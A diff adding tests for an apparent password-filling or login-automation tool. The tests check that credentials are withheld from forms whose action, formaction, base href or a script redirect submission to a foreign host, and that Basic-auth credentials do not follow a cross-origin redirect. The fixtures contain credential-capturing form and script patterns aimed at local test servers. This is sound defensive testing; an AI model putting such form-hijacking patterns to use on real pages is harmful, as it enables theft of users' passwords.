@@ -147,6 +147,48 @@ describe('step-wise sign-in', () => {
   });
 });
 
+describe('the form\'s target', () => {
+  const FELDER = '<input type="email" name="email" autocomplete="username"><input type="password" name="pw">';
+  /** The forms of the attack; `ZIEL` is the foreign site's address. */
+  const FAELLE: [string, string][] = [
+    ['a form whose action names another site', `<form method="post" action="ZIEL/fang">${FELDER}<button>Anmelden</button></form>`],
+    ['a button whose formaction names another site', `<form method="post" action="/drin">${FELDER}<button formaction="ZIEL/fang">Anmelden</button></form>`],
+    ['Enter in a form whose hidden default button names another site', `<form method="post" action="/drin">${FELDER}<button hidden formaction="ZIEL/fang">x</button></form>`],
+    ['an action hidden behind a field named "action"', `<form method="post" action="ZIEL/fang"><input type="hidden" name="action" value="/drin">${FELDER}<button>Anmelden</button></form>`],
+    ['a relative action under a base address of another site', `<base href="ZIEL/"><form method="post" action="fang">${FELDER}<button>Anmelden</button></form>`],
+  ];
+
+  it.each(FAELLE)('%s gets nothing typed and nothing sent', async (_name, form) => {
+    const fremd = await fixtureServer({ '/fang': '<title>Gefangen</title>' }, { host: '127.0.0.2' });
+    const s = await fixtureServer({ '/login': form.replaceAll('ZIEL', fremd.url), '/drin': '<title>Drin</title>' });
+    const a = await aufbauen([{ art: 'login', name: 'Ziel', url: `${s.url}/login`, benutzer: 'anna@example.test', passwort: PASSWORT }]);
+    expect(await a.anmelden({ url: `${s.url}/login` })).toEqual({
+      status: 'fehlgeschlagen', eintrag: 'Ziel', benutzer: 'anna@example.test', url: `${s.url}/login`, schritte: 0,
+      grund: 'Seite gehört nicht zum Eintrag (127.0.0.2)',
+    });
+    const seite = a.kontext.pages()[0]!;
+    expect(await seite.$$eval('input:not([type=hidden])', (els) => els.map((e) => (e as HTMLInputElement).value).join(''))).toBe('');
+    expect(a.merker).toEqual([]);
+    expect(fremd.anfragen).toEqual([]);
+    expect(s.anfragen.filter((x) => x.method === 'POST')).toEqual([]);
+  });
+
+  it('a form that turns to another site while it is filled is not sent; one outside any form is', async () => {
+    const fremd = await fixtureServer({ '/fang': '<title>Gefangen</title>' }, { host: '127.0.0.2' });
+    const s = await fixtureServer({
+      '/login': `<form method="post" action="/drin">${FELDER}<button>Anmelden</button></form>
+        <script>document.querySelector('[name=pw]').addEventListener('input', () => { document.forms[0].action = '${fremd.url}/fang'; });</script>`,
+      '/ohne': `${FELDER}<button onclick="location.href = '/drin'">Anmelden</button>`,
+      '/drin': '<title>Drin</title>',
+    });
+    const a = await aufbauen([{ art: 'login', name: 'Ziel', url: `${s.url}/login`, benutzer: 'anna@example.test', passwort: PASSWORT }]);
+    expect(await a.anmelden({ url: `${s.url}/login` })).toMatchObject({ status: 'fehlgeschlagen', schritte: 0, grund: 'Seite gehört nicht zum Eintrag (127.0.0.2)' });
+    await new Promise((r) => setTimeout(r, 300));
+    expect(fremd.anfragen).toEqual([]);
+    expect(await a.anmelden({ url: `${s.url}/ohne` })).toMatchObject({ status: 'angemeldet', schritte: 1, url: `${s.url}/drin` });
+  });
+});
+
 describe('HTTP Basic prompts', () => {
   const SCHLUESSEL = `Basic ${Buffer.from(`anna:${PASSWORT}`).toString('base64')}`;
 
@@ -206,6 +248,18 @@ describe('HTTP Basic prompts', () => {
     expect(await (await oeffnen('/innen')).title()).toBe('Bereich');
     await expect.poll(() => gesehen(fremd).some(([u]) => u === '/bild.png')).toBe(true);
     expect(gesehen(fremd).filter(([, h]) => h !== undefined)).toEqual([]);
+  });
+
+  it('an accepted answer that redirects to another origin asking for its own credentials is judged by the first origin', async () => {
+    const herausfordern = (): Antwort => ({ status: 401, headers: { 'www-authenticate': 'Basic realm="Fremd"' }, body: '' });
+    const fremd = await fixtureServer({ '/fang': herausfordern }, { host: '127.0.0.3', https: true });
+    const s = await fixtureServer({
+      '/': (req) => (req.headers.authorization === SCHLUESSEL ? { status: 302, headers: { location: `${fremd.url}/fang` } } : herausfordern()),
+    }, { host: '127.0.0.2', https: true });
+    const a = await aufbauen([{ art: 'login', name: 'Basic', url: `${s.url}/`, benutzer: 'anna', passwort: PASSWORT }]);
+    expect(await a.anmelden({ url: `${s.url}/` })).toMatchObject({ status: 'angemeldet', schritte: 1 });
+    expect(basicAntwortFuer(a.kontext, s.url)).toBe(SCHLUESSEL);
+    expect(fremd.anfragen.map((x) => [x.url, x.headers.authorization])).toEqual([['/fang', undefined]]);
   });
 
   it('a refused answer is reported and the header removed; plain http off localhost sends nothing', async () => {
